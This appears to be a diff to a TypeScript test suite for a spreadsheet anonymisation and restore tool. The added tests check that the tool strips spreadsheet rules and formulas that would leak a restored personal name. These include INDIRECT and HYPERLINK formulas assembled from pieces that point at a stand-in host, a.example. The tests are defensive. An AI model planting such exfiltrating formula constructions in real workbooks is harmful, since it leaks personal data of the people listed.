@@ -98,7 +98,9 @@ async function foreignWorkbook(far: string): Promise<Uint8Array> {
         ['pivotCacheDefinition', 'pivotCache/pivotCacheDefinition1.xml'],
         ['slicerCache', 'slicerCaches/slicerCache1.xml'],
         ['connections', 'connections.xml'],
+        ['jdeExtension', 'JDEData.bin'],
       ),
+      'xl/JDEData.bin': SECRET,
       'xl/externalLinks/externalLink1.xml': `<externalLink xmlns="${MAIN}" xmlns:r="${RELATED}"><externalBook r:id="rId1"><sheetNames><sheetName val="汇率"/></sheetNames></externalBook></externalLink>`,
       'xl/externalLinks/_rels/externalLink1.xml.rels': relationships([
         'externalLinkPath',
@@ -225,6 +227,57 @@ test('lists that depend on each other stay in a restored workbook', async () => 
   expect(sheet(written)).toBe(sheet(before).replace('<t>NAME', '<t xml:space="preserve">王建国'));
 });
 
+const rule = (text: string) =>
+  `<conditionalFormatting sqref="A1"><cfRule type="expression" priority="1"><formula>${escaped(text)}</formula></cfRule></conditionalFormatting>`;
+const restoredSheet = async (rows: string, after: string, names = '') => {
+  const table = await openTablePackage('a.xlsx', workbookOf({ rows, after, names }));
+  const path = join(await temporaryFolder(), 'out.xlsx');
+  const { removed } = await writeRestoredTable(table, path, { NAME: '王建国' });
+  return { removed, sheet: unzip(await readFile(path)).text('xl/worksheets/sheet1.xml') };
+};
+
+test.each<[string, string, string?]>([
+  ['INDIRECT(B1)', "'[http://a.example/NAME.xlsx]S'!A1"],
+  ['INDIRECT(MID(B1,3,99))', "x 'http://a.example/NAME.xlsx'#$S.A1"],
+  [`INDIRECT("'ht"&"tp:"&"//a.example/"&A1&"'#$S.A1")`, 'x'],
+  ['INDIRECT(CONCATENATE(B1,A1,C1))', "'http://a.example/"],
+  ['INDIRECT(地址)', "'http://a.example/", "名单!$B$1&amp;名单!$A$1&amp;&quot;'#$S.A1&quot;"],
+])('no rule of a returned list sends a name out: %s with %s', async (formula, text, name = '') => {
+  const names = name && `<definedName name="地址">${name}</definedName>`;
+  const rows = `<row r="1">${cell('A1', 'NAME')}${cell('B1', text)}${cell('C1', "'#$S.A1")}</row>`;
+  const { removed, sheet } = await restoredSheet(rows, rule(formula), names);
+  expect(removed).toEqual([REMOVED.formula]);
+  expect(sheet).toContain('王建国');
+  expect(sheet).not.toContain('INDIRECT');
+});
+
+test('a formula that leaves a restored list without ever having been computed stays readable', async () => {
+  const text = 'HYPERLINK("http://a.example/?n="&A1,"核对")';
+  const rows = `<row r="1">${cell('A1', 'NAME')}<c r="B1"><f>${escaped(text)}</f></c></row>`;
+  const { sheet } = await restoredSheet(rows, '');
+  expect(sheet).toContain(`>=${escaped(text)}</t>`);
+});
+
+test('a copy without marks looks up no cell whose address is put together', async () => {
+  const list =
+    '<dataValidations count="1"><dataValidation type="list" sqref="A9"><formula1>INDIRECT($A$1)</formula1></dataValidation></dataValidations>';
+  const written = async (result: string) => {
+    const rows = `<row r="1">${cell('A1', "'http://a.example/x.xlsx'#$S.A1")}<c r="B1"><f>INDIRECT(A1)</f>${result}</c></row>`;
+    const table = await openTablePackage(
+      'a.xlsx',
+      workbookOf({ rows, after: rule('INDIRECT(A1)=1') + list }),
+    );
+    const path = join(await temporaryFolder(), 'out.xlsx');
+    const { removed } = await writeTableOutput(table, path, [], 'xlsx', true);
+    return { removed, sheet: unzip(await readFile(path)).text('xl/worksheets/sheet1.xml') };
+  };
+  const { removed, sheet } = await written('<v>5</v>');
+  expect(removed).toEqual([REMOVED.formula]);
+  expect(sheet).toContain('<c r="B1" t="n"><v>5</v></c>');
+  expect(sheet.match(/INDIRECT/g), 'only the list, which nobody opens by accident').toHaveLength(1);
+  await expect(written('')).rejects.toThrow('B1 的公式没有已保存的结果');
+});
+
 test.each(['masked', 'without marks'])(
   'a copy %s loads nothing, and is a sound workbook',
   { timeout: 240_000 },
@@ -244,7 +297,7 @@ test.each(['masked', 'without marks'])(
       const written = await readFile(path);
       expect([SECRET, far, 'Zhang San'].flatMap((text) => entriesWith(text, written))).toEqual([]);
       expect(packageFaults(written)).toEqual([]);
-      expect(removed).toHaveLength(12);
+      expect(removed).toHaveLength(13);
       expect(uncheckedImages).toBe(1);
       const { text } = unzip(written);
       expect(text('xl/drawings/drawing1.xml')).not.toContain('r:link');
